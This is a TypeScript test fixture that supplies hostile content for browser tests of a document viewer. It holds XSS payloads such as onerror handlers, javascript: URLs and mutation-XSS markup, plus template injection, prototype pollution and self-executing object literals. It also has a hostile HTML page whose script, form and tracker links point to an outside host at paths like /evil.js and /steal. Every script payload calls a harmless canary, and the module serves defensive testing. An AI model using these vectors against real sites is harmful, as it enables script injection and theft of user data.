/**
 * Attack and breakage payloads of the hostile content pack. Every payload that would run if a page
 * treated it as markup, script or an address calls `__canary(n)`; the browser tests provide that
 * function and fail when it is ever called. Each payload is also a plain text that a page must show
 * exactly as it stands.
 */

/** The function a running payload calls; tests define it and count its calls. */
export const CANARY = '__canary';

const run = (n: number): string => `${CANARY}(${n})`;

/** Markup, script and address payloads, numbered by the canary call they make. */
export const PAYLOADS: readonly string[] = [
  `<img src=x onerror="${run(1)}">`,
  `<script>${run(2)}</script>`,
  `"><svg onload="${run(3)}"></svg>`,
  `'><iframe src="javascript:${run(4)}"></iframe>`,
  `javascript:${run(5)}`,
  `<a href="jav&#x09;ascript:${run(6)}" id="hostile-link">tap</a>`,
  `{{constructor.constructor('${run(7)}')()}}`,
  `\${${run(8)}}`,
  `</textarea></title></style><img src=x onerror=${run(9)}>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${run(10)}>`,
  `<details open ontoggle="${run(11)}">`,
  `data:text/html,<script>${run(12)}</script>`,
  `%3Cimg%20src%3Dx%20onerror%3D${run(13)}%3E`,
  `&lt;b&gt;entity&lt;/b&gt; &amp;amp; <b>bold?</b>`,
  `\u202eRTL\u202c NUL\u0000 emoji \u{1F600} ${run(14)}`,
];

/** The payload numbered i, cycling through the list. */
export function payload(i: number): string {
  return PAYLOADS[((i % PAYLOADS.length) + PAYLOADS.length) % PAYLOADS.length] as string;
}

/** Hands out the payloads in turn. */
export function payloadSource(start = 0): () => string {
  let i = start;
  return () => payload(i++);
}

/** Object-literal hotspot records that would run code if evaluated instead of parsed. */
export const EVALUATING_HOT_DATA: readonly string[] = [
  `{shape:'rect',width:(function(){${run(20)};return 40})(),height:40}`,
  `{shape:'rect',width:40,height:40,color:${run(21)}}`,
  `({shape:'circle',radius:30}) && ${run(22)}`,
  `{shape:'polygon',points:\`\${${run(23)}}\`}`,
  `{"shape":"rect","width":40,"height":40,"__proto__":{"polluted":1},"constructor":{"prototype":{"polluted":1}}}`,
  `{shape:'rect',width:Infinity,height:NaN}`,
  `{shape:'rect',width:0x28,height:40}`,
  `{shape:'rect',width:40,height:40`,
  `[1,2,3]`,
  `null`,
];

/** An HTML document that tries everything a document could do besides showing itself. */
export function hostileHtml(outside: string): string {
  return `<h1 id="hostile-title">${'&lt;script&gt;'}${run(30)}${'&lt;/script&gt;'} Hostile document</h1>
<script>${run(31)}</script>
<script src="${outside}/evil.js"></script>
<img src="x" onerror="${run(32)}" alt="handler">
<img src="${outside}/tracker.png" alt="outside picture">
<img srcset="${outside}/tracker-1x.png 1x, ${outside}/tracker-2x.png 2x" alt="outside srcset">
<svg class="diagram-overlay"><g id="layer_hot"><polygon class="hotpoint" data-hotid="__canary(48)" points="0,0 9,0 9,9"></polygon></g><image href="${outside}/svg-image.png"></image><use href="${outside}/sprite.svg#a"></use></svg>
<svg onload="${run(33)}"><script>${run(34)}</script><animate onbegin="${run(35)}" attributeName="x" dur="1s"></animate></svg>
<a href="javascript:${run(36)}" id="js-link">javascript link</a>
<a href="JaVaScRiPt:${run(37)}">mixed case</a>
<a href="data:text/html;base64,PHNjcmlwdD5fX2NhbmFyeSgzOCk8L3NjcmlwdD4=">data link</a>
<a href="${outside}/phish" id="outside-link">outside link</a>
<iframe src="javascript:${run(39)}"></iframe>
<iframe srcdoc="<script>parent.${run(40)}</script>"></iframe>
<frameset><frame src="${outside}/frame"></frameset>
<object data="${outside}/plugin.swf"></object><embed src="${outside}/plugin.swf">
<form action="${outside}/steal" method="post"><input name="q" value="x"><button formaction="javascript:${run(41)}">send</button></form>
<base href="${outside}/">
<meta http-equiv="refresh" content="0;url=javascript:${run(42)}">
<link rel="stylesheet" href="${outside}/evil.css">
<style>@import url("${outside}/import.css"); .docBox { background: url(${outside}/style-bg.png) }</style>
<p style="background-image:url('${outside}/inline-bg.png')">inline style with an outside picture</p>
<table background="${outside}/table-bg.png"><tr><td>table with an outside background</td></tr></table>
<video poster="${outside}/poster.png" src="${outside}/clip.mp4"></video>
<details open ontoggle="${run(43)}"><summary>details</summary></details>
<math><mtext><table><mglyph><style><img src=x onerror=${run(44)}></style></mglyph></table></mtext></math>
<noscript><p title="</noscript><img src=x onerror=${run(45)}>"></p></noscript>
<template><script>${run(46)}</script></template>
<p id="hostile-text">${'&lt;img src=x onerror=' + run(47) + '&gt;'} shown as text</p>`;
}

/**
 * A model manifest that would run code if it were executed instead of read, with the declarations
 * around the code still well-formed. The pack serves it as the manifest of `HOSTILE_MODEL`.
 */
export const EXECUTING_MANIFEST = [
  `var jsonFileNames = {'${run(90)}.json\\\\1.json':'</script><img src=x onerror=${run(91)}> [1]-X_SOLIDS [2]'};`,
  `${run(92)};`,
  `var numberOfJSONFiles = (function(){ ${run(93)}; return 1 })();`,
  `var boundingBoxMinimum = [0, 0, 0];`,
  `var boundingBoxMaximum = [1, 1, 1];`,
  `var productStructureFile = "x.json/productstructure.json"; ${run(94)};`,
].join('\n');
